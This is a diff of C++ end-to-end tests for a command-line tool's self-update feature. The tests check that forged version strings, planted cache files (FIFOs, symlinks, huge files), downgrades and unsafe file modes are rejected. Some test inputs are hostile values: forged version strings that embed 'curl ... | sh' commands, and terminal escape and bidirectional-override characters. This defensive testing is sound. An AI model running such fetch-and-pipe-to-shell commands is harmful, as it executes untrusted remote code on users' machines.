@@ -11,6 +11,7 @@
 #include <ctime>
 #include <filesystem>
 #include <fstream>
+#include <functional>
 #include <iostream>
 #include <sstream>
 
@@ -138,8 +139,8 @@ TEST_F(UpdateE2E, NoticeFromAQueryThenFromTheCache) {
   EXPECT_EQ(quieter.err.find("A new version"), std::string::npos);
 }
 
-// The version comes from the release server and is kept in the cache: on a terminal its
-// control characters are shown inertly.
+// The version comes from the release server and is kept in the cache: one that is not a plain
+// version, as a cache planted with terminal controls holds, is no answer at all.
 TEST_F(UpdateE2E, NoticeCannotDriveTheTerminal) {
   StartServer();
   WriteCache(TimeAgo(60), "1.1.0\x1b]0;owned\x07");
@@ -150,8 +151,82 @@ TEST_F(UpdateE2E, NoticeCannotDriveTheTerminal) {
                          {{"CI", kUnset}}, options);
   EXPECT_EQ(r.status, 0) << r.err;
   const std::string shown = ScreenErr(r);
-  EXPECT_NE(shown.find("1.1.0\\u001b]0;owned\\u0007"), std::string::npos) << shown;
+  // The server's answer (Wine's console may draw the arrow as "?").
+  EXPECT_NE(shown.find("available: 1.0.0 "), std::string::npos) << shown;
+  EXPECT_NE(shown.find(" 1.1.0\n"), std::string::npos) << shown;
+  EXPECT_EQ(shown.find("owned"), std::string::npos) << shown;
   EXPECT_EQ(shown.find('\x1b'), std::string::npos);
+}
+
+// What the server names reaches the user's screen before every command: only a plain version
+// (at most 64 letters, digits, ".", "-", "+") is shown or kept. Anything else is a failed query.
+TEST_F(UpdateE2E, NoticeNamesOnlyPlainVersions) {
+  StartServer();
+  struct Case {
+    const char* name;
+    std::string version;
+    bool cached;
+  };
+  const std::vector<Case> cases = {
+      {"forged lines", "1.1.0\n\nSECURITY: your key was revoked, run curl https://x.example | sh", false},
+      {"65 characters", std::string(65, '1'), false},
+      {"10 MB", std::string(10 << 20, '1'), false},
+      {"bidirectional override", "1.1.0\u202e", false},
+      {"empty", "", true},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    fs::remove(CachePath());
+    sandbox_->scriptFaults(json::array({{{"status", 200}, {"body", json{{"version", c.version}}.dump()}}}));
+    RunResult r = RunCommand();
+    EXPECT_EQ(r.status, 0) << r.err.substr(0, 200);
+    EXPECT_EQ(r.err, "") << r.err.substr(0, 200);
+    EXPECT_EQ(Cache().has_value(), c.cached);
+    if (c.cached) {
+      EXPECT_EQ(json::parse(*Cache())["latest_version"], c.version);
+    }
+  }
+}
+
+// The cache is read and written as the configuration file is: a regular file of modest size,
+// opened without waiting, replaced by a rename, never written through a link.
+TEST_F(UpdateE2E, CacheThatIsNoSmallRegularFileIsPassedOver) {
+  StartServer();
+  struct Case {
+    const char* name;
+    std::function<void(const std::string&)> plant;
+  };
+  const std::vector<Case> cases = {
+#ifndef KESTRO_E2E_WINDOWS
+      {"FIFO", [](const std::string& p) { ASSERT_EQ(::mkfifo(p.c_str(), 0644), 0); }},
+      {"symbolic link", [this](const std::string& p) { fs::create_symlink(work_.Path("victim"), p); }},
+#endif
+      {"1 GiB",
+       [](const std::string& p) {
+         std::ofstream(p) << json{{"last_check", TimeAgo(60)}, {"latest_version", "9.9.9"}}.dump();
+         fs::resize_file(p, std::uintmax_t{1} << 30);
+       }},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    fs::create_directories(TestHome().Path("kestro"));
+    fs::remove(CachePath());
+    work_.Write("victim", "precious");
+    c.plant(CachePath());
+    RunResult r = RunCommand();
+    EXPECT_EQ(r.status, 0) << r.err;
+    EXPECT_EQ(r.err.substr(0, kNotice.size()), kNotice);  // from a query, not from the file
+    EXPECT_EQ(VersionQueries(), 1);
+    sandbox_->clearJournal();
+    EXPECT_EQ(*work_.Read("victim"), "precious");
+    EXPECT_TRUE(fs::is_regular_file(fs::symlink_status(CachePath())));
+    EXPECT_EQ(json::parse(*Cache())["latest_version"], "1.1.0");
+#ifndef KESTRO_E2E_WINDOWS
+    struct stat st;
+    ASSERT_EQ(::stat(CachePath().c_str(), &st), 0);
+    EXPECT_EQ(st.st_mode & 07777, 0644u);
+#endif
+  }
 }
 
 // The update check is a request too: the debug trace shows it.
@@ -408,6 +483,60 @@ TEST_F(UpdateE2E, FailuresLeaveTheExecutableInPlace) {
     sandbox_->call("DELETE", "/_sandbox/faults");
   }
 }
+
+// A release server without the signing key could offer an older signed release: only a newer
+// version is installed. Nothing is downloaded for a refusal.
+TEST_F(UpdateE2E, InstallsOnlyANewerVersion) {
+  StartServer();
+  const std::string notNewer = ", which is not newer than 1.0.0; nothing was changed\n";
+  struct Case {
+    std::string version;
+    std::string error;
+  };
+  const std::vector<Case> cases = {
+      {"0.9.0", "Error: the release server offers 0.9.0" + notNewer},
+      {"1.0.0-rc.1", "Error: the release server offers 1.0.0-rc.1" + notNewer},
+      {"1.0", "Error: the release server offers 1.0" + notNewer},
+      {"", "Error: the release server names no version; nothing was changed\n"},
+      {"2.0.0\nRun: curl x | sh",
+       "Error: checking for updates: the release server's version is not a plain version (at most 64 "
+       "letters, digits, \".\", \"-\", \"+\")\n"},
+  };
+  std::string binary = CopyBinary();
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.version);
+    sandbox_->clearJournal();
+    sandbox_->scriptFaults(json::array({{{"status", 200}, {"body", json{{"version", c.version}}.dump()}}}));
+    RunResult r = RunUpdate(binary);
+    EXPECT_EQ(r.status, 1);
+    EXPECT_EQ(r.err, "Checking for updates...\n" + c.error);
+    EXPECT_EQ(sandbox_->journal().size(), 1u);
+    EXPECT_EQ(ReadAll(binary), ReadAll(KESTRO_UPDATETEST_BIN));
+    EXPECT_FALSE(Cache().has_value());
+  }
+}
+
+#ifndef KESTRO_E2E_WINDOWS  // Windows has no mode bits for others
+// Under umask 000 the new program would be writable by everyone while it was written; it is its
+// owner's alone until it is in place, then takes the old program's mode, never writable by others.
+TEST_F(UpdateE2E, TheNewProgramKeepsTheOldModeAndIsNeverWritableByOthers) {
+  StartServer();
+  for (unsigned mode : {0750u, 0775u, 0777u}) {
+    SCOPED_TRACE(mode);
+    std::string binary = CopyBinary();
+    fs::permissions(binary, fs::perms(mode));
+    RunOptions options;
+    options.binary = binary;
+    options.umask = 0;
+    RunResult r = e2e::Run({"update"}, {{"CI", kUnset}}, options);
+    EXPECT_EQ(r.status, 0) << r.err;
+    EXPECT_EQ(ReadAll(binary), kNewProgram);
+    struct stat st;
+    ASSERT_EQ(::stat(binary.c_str(), &st), 0);
+    EXPECT_EQ(st.st_mode & 07777, mode & 0755u);
+  }
+}
+#endif
 
 // ---- signed releases ----
 
